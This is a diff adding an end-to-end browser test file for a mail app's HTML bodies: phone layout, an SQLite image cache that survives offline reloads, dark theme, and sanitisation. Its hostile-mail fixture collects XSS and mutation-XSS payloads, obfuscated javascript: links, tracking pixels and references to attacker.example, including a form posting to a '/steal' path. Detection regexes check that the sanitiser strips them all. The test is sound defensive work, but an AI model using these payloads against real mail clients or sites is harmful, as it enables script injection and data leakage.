@@ -1,0 +1,224 @@
+// Mail bodies in Chromium over the real link: fitted to the phone, sanitised, images through the
+// SQLite image cache, links opened outside.
+import jpeg from 'jpeg-js';
+import type { BrowserContext, Page } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { newsletterImageOrigin } from '../dev/computer/channels_world';
+import { startDevStack, type DevStack } from '../dev/start';
+import { auditPage } from './harness/axe';
+import { demoUser, linkAddress, screenshotDir, signInLinked, withPhone } from './harness/phone';
+
+let stack: DevStack;
+beforeAll(async () => {
+  stack = await startDevStack({
+    linkHost: linkAddress(),
+    cloud: { demo: { password: demoUser.password } },
+  });
+});
+afterAll(() => stack.close());
+
+const phoneSize = { width: 390, height: 844 };
+
+function picture(width: number, height: number, shade: number): Buffer {
+  const data = Buffer.alloc(width * height * 4);
+  for (let i = 0; i < width * height; i += 1) {
+    const x = i % width;
+    data.set([shade, 180 - (x * 60) / width, 140 + (x * 80) / width, 255], i * 4);
+  }
+  return jpeg.encode({ data, width, height }, 80).data;
+}
+
+const pictures = new Map([
+  ['/img/logo.jpg', picture(180, 48, 60)],
+  ['/img/hero.jpg', picture(600, 300, 200)],
+  ['/img/sand.jpg', picture(260, 160, 230)],
+  ['/img/sage.jpg', picture(260, 160, 120)],
+]);
+
+/** The newsletter's image host, as the internet would serve it; answers the paths it served. */
+async function serveNewsletterImages(context: BrowserContext, online: () => boolean) {
+  const served: string[] = [];
+  await context.route(`${newsletterImageOrigin}/**`, async (route) => {
+    const path = new URL(route.request().url()).pathname;
+    const body = pictures.get(path);
+    if (!online() || body === undefined) return route.abort('internetdisconnected');
+    served.push(path);
+    return route.fulfill({
+      body,
+      contentType: 'image/jpeg',
+      headers: { 'access-control-allow-origin': '*' },
+    });
+  });
+  return served;
+}
+
+async function openMail(page: Page, contact: string) {
+  await page.getByRole('tab', { name: /^Me/ }).click();
+  await page.getByTestId('entry').filter({ hasText: 'Pending messages' }).click();
+  await page.getByTestId('inbox-unread-filter').click();
+  await expect
+    .poll(() => page.getByTestId('inbox-unread-filter').getAttribute('aria-label'))
+    .toBe('Unread only');
+  await page
+    .getByTestId('inbox-row')
+    .filter({ has: page.getByTestId('inbox-row-title').getByText(contact, { exact: true }) })
+    .click();
+  await page.locator('[data-route="channel-conversation"]').waitFor();
+  return page.getByTestId('mail-html').first();
+}
+
+/** Every image of the mail shows a picture read from a blob the cache made. */
+const imagesFromCache = (page: Page) =>
+  page.getByTestId('mail-html').evaluate((host) => {
+    const images = [...(host.shadowRoot?.querySelectorAll('img') ?? [])];
+    return images.map((i) => i.src.startsWith('blob:') && i.complete && i.naturalWidth > 0);
+  });
+
+/** How far anything of the mail reaches past its box, and whether the transcript scrolls sideways. */
+const overflow = (page: Page) =>
+  page.getByTestId('mail-html').evaluate((host) => {
+    const box = host.getBoundingClientRect();
+    let past = 0;
+    let widest = '';
+    for (const element of host.shadowRoot?.querySelectorAll('*') ?? []) {
+      const reach = element.getBoundingClientRect().right - box.right;
+      if (reach > past) widest = element.outerHTML.slice(0, 200);
+      past = Math.max(past, reach);
+    }
+    const transcript = document.querySelector('[data-testid="conversation-transcript"]');
+    if (transcript === null) throw new Error('no transcript');
+    return {
+      widest,
+      past,
+      sideways: transcript.scrollWidth - transcript.clientWidth,
+      page: document.documentElement.scrollWidth - window.innerWidth,
+    };
+  });
+
+describe('mail bodies', () => {
+  it('fit a 600 px newsletter to a 390 px phone, with its images kept in SQLite over a restart', async () => {
+    await withPhone({ colorScheme: 'light' }, async ({ context, page }) => {
+      const logs: string[] = [];
+      page.on('console', (message) => logs.push(message.text()));
+      let online = true;
+      const served = await serveNewsletterImages(context, () => online);
+      await page.setViewportSize(phoneSize);
+      await signInLinked(page, stack.appUrl);
+      const mail = await openMail(page, 'Atelier Supply Co.');
+      await mail.waitFor();
+      await expect
+        .poll(() => imagesFromCache(page), { timeout: 15_000 })
+        .toEqual([true, true, true, true]);
+      expect(served.sort()).toEqual([...pictures.keys()].sort());
+      const fit = await overflow(page);
+      expect(fit.past, fit.widest).toBeLessThanOrEqual(0.5);
+      expect([fit.sideways, fit.page]).toEqual([0, 0]);
+      const audit = await auditPage(page, { alsoBlocking: ['landmark-one-main'] });
+      expect(audit.blocking).toEqual([]);
+      await page.screenshot({ path: `${screenshotDir}/mail-newsletter-light.png` });
+      await mail.evaluate((host) => host.scrollIntoView({ block: 'end' }));
+      await page.screenshot({ path: `${screenshotDir}/mail-newsletter-end-light.png` });
+
+      // The page starts anew without the network: the pictures come back from SQLite.
+      online = false;
+      served.length = 0;
+      await page.reload();
+      const signIn = page.getByTestId('login-account');
+      const home = page.locator('[data-testid="home-tabs"][data-linked="true"]');
+      await Promise.race([signIn.waitFor(), home.waitFor({ timeout: 30_000 })]);
+      if (await signIn.isVisible()) await signInLinked(page, stack.appUrl);
+      await home.waitFor({ timeout: 30_000 });
+      await (await openMail(page, 'Atelier Supply Co.')).waitFor();
+      await expect
+        .poll(() => imagesFromCache(page), { timeout: 15_000 })
+        .toEqual([true, true, true, true]);
+      expect(served).toEqual([]);
+      expect(logs.filter((line) => line.startsWith('Image cache'))).toEqual([]);
+    });
+  });
+
+  it('shows the newsletter in the dark theme', async () => {
+    await withPhone({ colorScheme: 'dark' }, async ({ context, page }) => {
+      await serveNewsletterImages(context, () => true);
+      await page.setViewportSize(phoneSize);
+      await signInLinked(page, stack.appUrl);
+      await (await openMail(page, 'Atelier Supply Co.')).waitFor();
+      await expect
+        .poll(() => imagesFromCache(page), { timeout: 15_000 })
+        .toEqual([true, true, true, true]);
+      await page.screenshot({ path: `${screenshotDir}/mail-newsletter-dark.png` });
+    });
+  });
+
+  it('runs nothing and navigates nowhere for hostile markup; safe links open outside', async () => {
+    const world = stack.world;
+    if (world === null) throw new Error('no demo computer');
+    world.channels.addMail(
+      'Prize Department',
+      'Prize Department <win@prizes.example>',
+      'You have won',
+      hostileMail,
+    );
+    await withPhone({ colorScheme: 'light' }, async ({ context, page }) => {
+      const requests: string[] = [];
+      context.on('request', (request) => requests.push(request.url()));
+      const dialogs: string[] = [];
+      page.on('dialog', (dialog) => {
+        dialogs.push(dialog.message());
+        void dialog.dismiss();
+      });
+      await context.route('https://ateliersupply.example/**', (route) =>
+        route.fulfill({ contentType: 'text/html', body: '<title>shop</title>' }),
+      );
+      await signInLinked(page, stack.appUrl);
+      const mail = await openMail(page, 'Prize Department');
+      await mail.getByText('Hostile mail').waitFor();
+      const appUrl = page.url();
+      await page.waitForTimeout(1500);
+      await page.screenshot({ path: `${screenshotDir}/mail-hostile-light.png` });
+
+      for (const name of ['js link', 'case', 'entity', 'tab', 'relative']) {
+        await mail.getByText(name, { exact: true }).click();
+      }
+      await page.waitForTimeout(500);
+      expect(context.pages()).toHaveLength(1);
+
+      const popup = context.waitForEvent('page');
+      await mail.getByText('safe link', { exact: true }).click();
+      expect((await popup).url()).toBe('https://ateliersupply.example/safe');
+
+      expect(await page.evaluate(() => (window as { xss?: unknown }).xss)).toBeUndefined();
+      expect(dialogs).toEqual([]);
+      expect(page.url()).toBe(appUrl);
+      const shadow = await mail.evaluate((host) => host.shadowRoot?.innerHTML ?? '');
+      expect(shadow).not.toMatch(
+        /<(script|iframe|form|input|button|svg|math|meta|base|object|embed)\b/i,
+      );
+      expect(shadow).not.toMatch(/\son\w+=|javascript:|url\(/i);
+      expect(requests.filter((url) => /attacker|127\.0\.0\.1:9|\/pixel/.test(url))).toEqual([]);
+    });
+  });
+});
+
+const hostileMail = `<html><head><meta http-equiv="refresh" content="0;url=https://attacker.example/">
+<base href="https://attacker.example/"><script>window.xss = 'script'</script>
+<style>@import url(https://attacker.example/i.css); body{background:url(https://attacker.example/b.png)}</style>
+</head><body onload="window.xss='body'">
+<p>Hostile mail</p>
+<img src="x" onerror="window.xss='img'"><IMG SRC=\`javascript:window.xss='backtick'\`>
+<img src="http://127.0.0.1:9/pixel.jpg"><img src="http://10.77.0.2/pixel.jpg"><img src="cid:logo">
+<p><a href="javascript:window.xss='link'">js link</a> <a href="JaVaScRiPt:window.xss='case'">case</a>
+<a href="&#106;avascript:window.xss='entity'">entity</a> <a href="jav&#x09;ascript:window.xss='tab'">tab</a>
+<a href="relative">relative</a></p>
+<svg onload="window.xss='svg'"><circle r="5"></circle><animate onbegin="window.xss='animate'" attributeName="x" dur="1s"></animate></svg>
+<iframe src="javascript:parent.xss='iframe'"></iframe><iframe srcdoc="<script>parent.xss='srcdoc'</script>"></iframe>
+<form action="https://attacker.example/steal"><input name="q" value="x" autofocus onfocus="window.xss='focus'"><button>Send</button></form>
+<div style="background-image:url(https://attacker.example/bg.png);width:20px;height:20px">bg</div>
+<div style="background:u\\rl(https://attacker.example/bg2.png)">escaped</div>
+<object data="https://attacker.example/o.swf"></object><embed src="https://attacker.example/e.swf">
+<math><mtext><table><mglyph><style><img src=x onerror="window.xss='mxss'"></style></mglyph></table></mtext></math>
+<noscript><p title="</noscript><img src=x onerror=window.xss='noscript'>"></p></noscript>
+<details open ontoggle="window.xss='details'"><summary>details</summary></details>
+<video poster="javascript:window.xss='poster'"><source onerror="window.xss='source'"></video>
+<p><a href="https://ateliersupply.example/safe">safe link</a></p>
+</body></html>`;
